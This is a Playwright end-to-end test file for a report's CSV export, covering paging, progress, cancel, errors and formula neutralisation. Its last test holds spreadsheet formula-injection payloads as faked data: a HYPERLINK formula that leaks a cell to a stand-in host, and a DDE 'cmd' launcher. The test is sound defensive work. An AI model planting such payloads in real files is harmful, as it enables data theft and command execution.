// A report's export in the browser: every page for the current filter, fetched with the
// report's own call, downloaded as one CSV file whose rows are the server's documents; a page
// that fails or a cancel leaves no file. The export code is a chunk of its own, fetched on the
// first press.
import { readFileSync } from 'node:fs';
import type { Download, Page } from 'playwright-core';
import { apiPath, demoAnswer, demoToken } from './demoAnswers';
import { openFromDrawer } from './drawer';
import { type BrowserSession, screenshot, setFault } from './harness';
import { signedInPages } from './signedInPages';
import { ApiCalls, dashboardAnswered, e2eToday, pageSettled, rollingPeriod, until } from './waits';

/**
 * The fields of a document that the tests read, the same for sales and goods receipts. `docDate`
 * is cut by position in expectedRow, so it has to start like `YYYY-MM-DDTHH:MM`.
 */
type Doc = {
  docNum: string;
  docDate: string;
  store: { id: number; name: string };
  totalAmount: number;
  totalCost: number;
  totalQuantity: number;
};
/**
 * `last` ends the paging in serverDocuments; `totalElements` is the "m" of the progress text.
 */
type DocPage = { content: Doc[]; last: boolean; totalPages: number; totalElements: number };

/**
 * For the reads made from Node; the browser pages use `stored` instead.
 */
let token: string;
/**
 * Digits after the point for amounts and quantities, taken from the company's configuration as the
 * server gives it.
 */
let decimals: { amount: number; quantity: number };
let session: BrowserSession;
let page: Page;
let calls: ApiCalls;
let downloads: Download[];
/** Every script the page fetched, in order, with its text. */
let scripts: { url: string; text: Promise<string> }[];

/**
 * The period expected behind "Last 7 days". It is also what the report covers before any filter is
 * saved, which the progress test relies on.
 */
const week = rollingPeriod(7);
const failureText = 'Sorry unexpected error has occured. Please retry later';

const pages = signedInPages({ server: { scale: 0.1, today: e2eToday }, clearFaults: true });

beforeAll(async () => {
  token = await demoToken(pages.server.url);
  const user = (await demoAnswer(pages.server.url, token, 'user')) as {
    company: { configuration: { amountDecimalNum: number; quantityDecimalNum: number } };
  };
  const { amountDecimalNum, quantityDecimalNum } = user.company.configuration;
  decimals = { amount: amountDecimalNum, quantity: quantityDecimalNum };
}, 120_000);

beforeEach(async () => {
  downloads = [];
  scripts = [];
  session = await pages.open({
    watch: (p) => {
      calls = new ApiCalls(p);
      p.on('download', (d) => downloads.push(d));
      p.on('response', (r) => {
        if (new URL(r.url()).pathname.endsWith('.js')) scripts.push({ url: r.url(), text: r.text() });
      });
    },
  });
  page = session.page;
  await dashboardAnswered(calls);
});

/** Every document of a period as the server pages it, read from Node. */
async function serverDocuments(call: string, query: string): Promise<{ pages: number; documents: Doc[] }> {
  const documents: Doc[] = [];
  for (let n = 0; ; n++) {
    const answer = (await demoAnswer(pages.server.url, token, call, `${query}&page=${n}&size=20`)) as DocPage;
    documents.push(...answer.content);
    if (answer.last || answer.content.length === 0) return { pages: n + 1, documents };
  }
}

/** The records of an RFC 4180 text; every record, the last one too, must end in CRLF. */
function parseCsv(text: string): string[][] {
  // Reads one character at a time, with `quoted` telling whether commas and line breaks are
  // content or separators. The field `"a,""b"""` comes out as `a,"b"`: the first quote opens, each
  // doubled quote adds one, and the last one closes.
  const records: string[][] = [];
  let record: string[] = [];
  let field = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted) {
      if (c !== '"') field += c;
      else if (text[i + 1] === '"') {
        field += '"';
        // Steps over the second quote of the pair, which would otherwise be taken as the closing
        // one.
        i++;
      } else quoted = false;
    } else if (c === '"' && field === '') quoted = true;
    else if (c === ',') {
      record.push(field);
      field = '';
    } else if (c === '\r' && text[i + 1] === '\n') {
      record.push(field);
      records.push(record);
      record = [];
      field = '';
      // Steps over the LF, which would otherwise throw as a bare line break on the next turn.
      i++;
    } else if (c === '\r' || c === '\n' || c === '"')
      throw new Error(`a bare ${JSON.stringify(c)} outside quotes at ${i}`);
    else field += c;
  }
  // Anything left over means the text ended inside a record or an open quote. An empty text passes
  // and gives no records.
  if (field !== '' || record.length > 0 || quoted) throw new Error('the last record does not end in CRLF');
  return records;
}

/** What a row of the file must hold for a document of the server. */
function expectedRow(d: Doc, withPurchase: boolean): string[] {
  // Fixed decimals without grouping: with 2 decimals, 1234.5 must stand in the file as `1234.50`.
  const amount = (v: number) => v.toFixed(decimals.amount);
  // The cells follow the order of the header row, with the cost between amount and quantity only
  // for goods receipts. The date is cut from the server's text, so seconds are dropped and no time
  // zone is applied.
  return [
    d.docNum,
    `${d.docDate.slice(0, 10)} ${d.docDate.slice(11, 16)}`,
    d.store.name,
    amount(d.totalAmount),
    ...(withPurchase ? [amount(d.totalCost)] : []),
    d.totalQuantity.toFixed(decimals.quantity),
  ];
}

async function openReport(entry: string, group?: string) {
  await openFromDrawer(page, entry, group);
  await page.getByRole('heading', { name: entry }).waitFor();
  await page.getByTestId('report-row').first().waitFor();
  await until("the report's own requests answered", () => calls.allDone());
}

/** On the report's filter page: a period option and, when given, a store; then "Save". */
async function filterReport(option: string, storeName?: string) {
  // Narrowed to the visible button, since another screen in the DOM may carry the same test id.
  await page.getByTestId('filter_key').filter({ visible: true }).click();
  await page.getByText('Choose Store:', { exact: true }).waitFor();
  if (storeName) {
    await page.getByTestId('store-button').click();
    await page.getByRole('dialog').getByText(storeName, { exact: true }).click();
    // Goes on only when the button carries the new name, so that Save cannot run ahead of the
    // choice.
    await page.getByTestId('store-button').filter({ hasText: storeName }).waitFor();
  }
  await page.getByRole('radio', { name: option }).click();
  await page.getByText('Save', { exact: true }).click();
  await page.getByTestId('report-row').first().waitFor();
}

const exportButton = () => page.getByLabel('Export', { exact: true }).filter({ visible: true });
const panel = () => page.getByTestId('export-panel');
/**
 * A text looked for in the source of the fetched scripts, which identifies the export chunk
 * without knowing its file name. It has to match the export code: if the wording there changes,
 * the check after the press fails.
 */
const marker = 'export: page ';

/** The file of one press of "Export": its name and its records, the byte-order mark checked and taken off. */
async function exportFile(): Promise<{ name: string; records: string[][] }> {
  // The wait for the download is set up before the click, so that a fast download is not missed.
  const [download] = await Promise.all([page.waitForEvent('download', { timeout: 60_000 }), exportButton().click()]);
  const text = readFileSync(await download.path(), 'utf8');
  // Decoding as UTF-8 in Node keeps the byte-order mark; left in, it would become part of the
  // first header cell.
  expect(text.charCodeAt(0)).toBe(0xfeff);
  // After a successful export the panel closes without a press on OK.
  await panel().waitFor({ state: 'detached' });
  return { name: download.suggestedFilename(), records: parseCsv(text.slice(1)) };
}

it('downloads a 3-page sales report of one store with every row of the server, loading the export code only then', async () => {
  const stores = (await demoAnswer(pages.server.url, token, 'stores')) as { id: number; name: string }[];
  let chosen: { store: { id: number; name: string }; documents: Doc[] } | undefined;
  for (const store of stores) {
    const { pages, documents } = await serverDocuments(
      'salespage',
      `start=${week.start}&end=${week.end}&storeid=${store.id}`,
    );
    if (pages === 3 && documents.length > 40) chosen = { store, documents };
  }
  if (!chosen) throw new Error('no store has a sales week of 3 pages at this scale');

  await openReport('Sales Report');
  await filterReport('Last 7 days', chosen.store.name);
  await pageSettled(page);
  const scriptsBefore = scripts.length;
  for (const s of scripts) expect(await s.text).not.toContain(marker);

  const from = calls.all.length;
  const { name, records } = await exportFile();
  expect(name).toBe(`sales-${week.start}-${week.end}.csv`);
  expect(records[0]).toEqual(['Document Number', 'Date', 'Store', 'Total Amount', 'Total Quantity']);
  expect(records.slice(1)).toEqual(chosen.documents.map((d) => expectedRow(d, false)));
  const asked = calls.all.slice(from).filter((c) => c.url.pathname === apiPath('salespage'));
  expect(
    asked.map(({ url }) => ['start', 'end', 'storeid', 'page', 'size'].map((k) => url.searchParams.get(k))),
  ).toEqual(['0', '1', '2'].map((n) => [week.start, week.end, String(chosen.store.id), n, '20']));

  const fetchedOnPress = await Promise.all(scripts.slice(scriptsBefore).map((s) => s.text));
  expect(fetchedOnPress.some((text) => text.includes(marker))).toBe(true);
});

it('downloads the goods receipt report with its purchase column', async () => {
  const month = rollingPeriod(30);
  const { documents } = await serverDocuments('grpage', `start=${month.start}&end=${month.end}&storeid=0`);
  // More than 20 documents means at least two pages, so the file has to join them.
  expect(documents.length).toBeGreaterThan(20);
  await openReport('Goods Receipt Report', 'Inventory Report');
  await filterReport('Last 30 days');
  const { name, records } = await exportFile();
  expect(name).toBe(`goods-receipt-${month.start}-${month.end}.csv`);
  expect(records[0]).toEqual(['Document Number', 'Date', 'Store', 'Total Amount', 'Total Purchase', 'Total Quantity']);
  expect(records.slice(1)).toEqual(documents.map((d) => expectedRow(d, true)));
});

// The export asks for page 0 alone (it tells the count), then for up to four pages at once.
const pagesAtOnce = 4;

/**
 * Presses "Export" with page 0 held, and sets `next` for each page asked at once after it. Returns
 * the pages asked so far, and the pages that page 0's count lets the export ask at once.
 */
async function exportWithSecondPage(next: { status?: number; delayMs?: number }) {
  const salespage = apiPath('salespage');
  await setFault(salespage, { delayMs: 3000, count: 1 }, pages.server.url);
  const from = calls.all.length;
  await exportButton().click();
  await until('the export asking for page 0', () => calls.all.slice(from).some((c) => c.name === 'salespage'));
  await setFault(salespage, { ...next, count: pagesAtOnce }, pages.server.url);
  const asked = () =>
    calls.all
      .slice(from)
      .filter((c) => c.name === 'salespage')
      .map((c) => c.url.searchParams.get('page'));
  const firstAtOnce = async () => {
    const first = calls.all.slice(from).find((c) => c.name === 'salespage');
    const answer = (await (await first?.request.response())?.json()) as DocPage;
    const count = Math.ceil(answer.totalElements / 20);
    return Array.from({ length: Math.min(count, 1 + pagesAtOnce) }, (_, n) => String(n));
  };
  return { asked, firstAtOnce };
}

it("stops at a page that fails, with the report's error text and no file", async () => {
  await openReport('Sales Report');
  const pagesAsked = await exportWithSecondPage({ status: 500 });
  await panel().getByText(failureText, { exact: true }).waitFor({ timeout: 20_000 });
  await until('every request answered', () => calls.allDone());
  await pageSettled(page);
  expect(pagesAsked.asked()).toEqual(await pagesAsked.firstAtOnce());
  expect(downloads).toEqual([]);
  await panel().getByText('OK', { exact: true }).click();
  await panel().waitFor({ state: 'detached' });
  await expect(page.getByTestId('report-row').first().isVisible()).resolves.toBe(true);
});

it('shows "n of m documents" while it runs, and a cancel leaves no file and asks for no further page', async () => {
  const { totalElements } = (await demoAnswer(
    pages.server.url,
    token,
    'salespage',
    `start=${week.start}&end=${week.end}&storeid=0&page=0&size=20`,
  )) as DocPage;
  expect(totalElements).toBeGreaterThan(40);
  await openReport('Sales Report');
  const pagesAsked = await exportWithSecondPage({ delayMs: 4000 });
  await panel().getByText(`20 of ${totalElements} documents`, { exact: true }).waitFor({ timeout: 20_000 });
  await expect(panel().getByRole('progressbar').getAttribute('aria-valuenow')).resolves.toBe('20');
  await screenshot(page, 'export-progress');
  await panel().getByText('Cancel', { exact: true }).click();
  await panel().waitFor({ state: 'detached' });
  await until('the held pages answered', () => calls.allDone());
  await pageSettled(page);
  expect(pagesAsked.asked()).toEqual(await pagesAsked.firstAtOnce());
  expect(downloads).toEqual([]);
});

it('writes store names and document numbers that a spreadsheet would run as inert text, and the figures as plain numbers', async () => {
  // A faked store list and sales page: every text led by a character that starts a formula.
  const leads: [storeName: string, docNum: string][] = [
    ['=HYPERLINK("http://127.0.0.2/?d="&A1,"Open")', '=1+2'],
    ["+1+cmd|' /C calc'!A0", '+1-1'],
    ['-2+3', '-7'],
    ['@SUM(1+1)', '@A1'],
    ['\t=1+1 Tab', '\tINV-1'],
    ['\r=1+1 Return', '\rINV-2'],
  ];
  const realStores = (await demoAnswer(pages.server.url, token, 'stores')) as { id: number; name: string }[];
  const stores = leads.map(([name], i) => ({ ...(realStores[i % realStores.length] as object), id: 900 + i, name }));
  const real = (await demoAnswer(
    pages.server.url,
    token,
    'salespage',
    `start=${week.start}&end=${week.end}&storeid=0&page=0&size=20`,
  )) as DocPage;
  const content = leads.map(([, docNum], i) => ({
    ...(real.content[i] as Doc),
    docNum,
    store: stores[i] as { id: number; name: string },
    totalAmount: i % 2 ? -12.5 : 1234.5,
    totalQuantity: i % 2 ? -3 : 2,
  }));
  const fakePage = { ...real, content, last: true, totalPages: 1, totalElements: 6, numberOfElements: 6 };
  await setFault(apiPath('stores'), { status: 200, body: JSON.stringify(stores) }, pages.server.url);
  await setFault(apiPath('salespage'), { status: 200, body: JSON.stringify(fakePage) }, pages.server.url);
  await page.reload();
  await dashboardAnswered(calls, 2);

  // The store is chosen from the faked list; the faked page answers for any store.
  await openReport('Sales Report');
  await filterReport('Last 7 days', '-2+3');
  const from = calls.all.length;
  const { records } = await exportFile();
  expect(calls.of('stores').length).toBeGreaterThan(0);
  expect(
    calls.all
      .slice(from)
      .filter((c) => c.name === 'salespage')
      .map((c) => c.url.searchParams.get('storeid')),
  ).toEqual(['902']);
  const inert = (text: string) => `'${text}`;
  expect(records.slice(1)).toEqual(
    content.map((d) => {
      const [num, date, store, ...figures] = expectedRow(d, false);
      return [inert(num as string), date, inert(store as string), ...figures];
    }),
  );
  // A negative figure stays a bare number.
  expect(records.slice(1).map((r) => r.slice(3))).toEqual(
    leads.map((_, i) =>
      i % 2
        ? [(-12.5).toFixed(decimals.amount), (-3).toFixed(decimals.quantity)]
        : [(1234.5).toFixed(decimals.amount), (2).toFixed(decimals.quantity)],
    ),
  );
});
